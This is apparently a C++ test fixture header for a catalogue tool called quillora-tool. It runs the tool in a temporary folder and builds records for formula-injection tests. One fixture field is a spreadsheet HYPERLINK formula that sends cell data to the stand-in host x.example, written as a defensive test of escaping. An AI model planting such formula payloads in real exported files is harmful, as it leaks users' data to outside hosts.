// SPDX-License-Identifier: GPL-3.0-or-later
#pragma once
// quillora-tool run as a program in a temporary folder: what it prints, where, and
// its exit status.

#include <gtest/gtest.h>
#include <signal.h>
#include <sys/resource.h>
#include <unistd.h>

#include <QProcess>
#include <algorithm>
#include <filesystem>
#include <string>
#include <string_view>
#include <vector>

#include "tests/storage/fixture.h"

namespace tooltest {

// A password as the file stores it: each byte and the ending NUL XORed with the mask.
inline std::string scrambled(std::string_view plain, char mask = '\x7f') {
    std::string s;
    for (char c : plain) s += static_cast<char>(c ^ mask);
    return s + mask;
}

// Fields that a spreadsheet would take for formulas (a link that sends the sheet
// away among them), and fields that begin with the apostrophe that guards them.
inline fixture::Fields formulaFields() {
    return {.Titel = "=HYPERLINK(\"http://x.example/?\"&A1;\"klick\")",
            .Name = "+49 30 1234",
            .Vorname = "-1+1",
            .Verlag = "@SUMME(1;2)",
            .diskriptor = {"\t=1+1", "\rCR", "'Tis", "''", "=1+1"},
            .ISBN = "=2*3",
            .Abgdatum = "'",
            .signatur = "@1",
            .nummer = 3};
}

struct Result {
    int exit;
    std::string out, err;
};

class Tool : public ::testing::Test {
  protected:
    // Runs the tool with the arguments and standard input. fileSizeLimit, when not
    // 0, is the most bytes the tool may write into any one file; with ordinaryUser
    // a test run as root runs the tool as the user nobody.
    Result tool(const std::vector<std::string>& args, const std::string& input = {},
                const std::string& mask = {}, rlim_t fileSizeLimit = 0,
                bool ordinaryUser = false) const {
        QProcess p;
        p.setWorkingDirectory(QString::fromStdString(dir.path().string()));
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.remove("QUILLORA_PASSWORD_MASK");
        if (!mask.empty()) env.insert("QUILLORA_PASSWORD_MASK", QString::fromStdString(mask));
        p.setProcessEnvironment(env);
        // Without a controlling terminal, so that a password prompt cannot wait
        // for a person.
        p.setChildProcessModifier([fileSizeLimit, ordinaryUser] {
            ::setsid();
            if (ordinaryUser && ::geteuid() == 0 && (::setgid(65534) != 0 || ::setuid(65534) != 0))
                ::_exit(99);
            if (fileSizeLimit != 0) {
                ::signal(SIGXFSZ, SIG_IGN);
                const rlimit limit{fileSizeLimit, fileSizeLimit};
                ::setrlimit(RLIMIT_FSIZE, &limit);
            }
        });
        QStringList list;
        for (const std::string& a : args) list << QString::fromStdString(a);
        p.start(QUILLORA_TOOL, list);
        p.write(input.data(), static_cast<qint64>(input.size()));
        p.closeWriteChannel();
        p.waitForFinished(-1);
        return {p.exitStatus() == QProcess::NormalExit ? p.exitCode() : -1,
                p.readAllStandardOutput().toStdString(), p.readAllStandardError().toStdString()};
    }

    // A catalogue file of a password record and records, under a name in the folder.
    std::string catalogue(const std::string& name, const fixture::PasswordFields& pw,
                          const std::vector<fixture::Fields>& records) const {
        std::string bytes = fixture::passwordRecord(pw);
        for (const auto& f : records) bytes += fixture::record(f);
        fixture::writeFile(dir.file(name), bytes);
        return dir.file(name);
    }

    bool exists(const std::string& name) const {
        return std::filesystem::exists(dir.path() / name);
    }
    std::string read(const std::string& name) const { return fixture::readFile(dir.file(name)); }
    void write(const std::string& name, std::string_view bytes) const {
        fixture::writeFile(dir.file(name), bytes);
    }
    // The names in the folder (or a folder below it), sorted.
    std::vector<std::string> entries(const std::string& sub = ".") const {
        std::vector<std::string> names;
        for (const auto& e : std::filesystem::directory_iterator(dir.path() / sub))
            names.push_back(e.path().filename().string());
        std::sort(names.begin(), names.end());
        return names;
    }

    fixture::TempDir dir;
};

}  // namespace tooltest
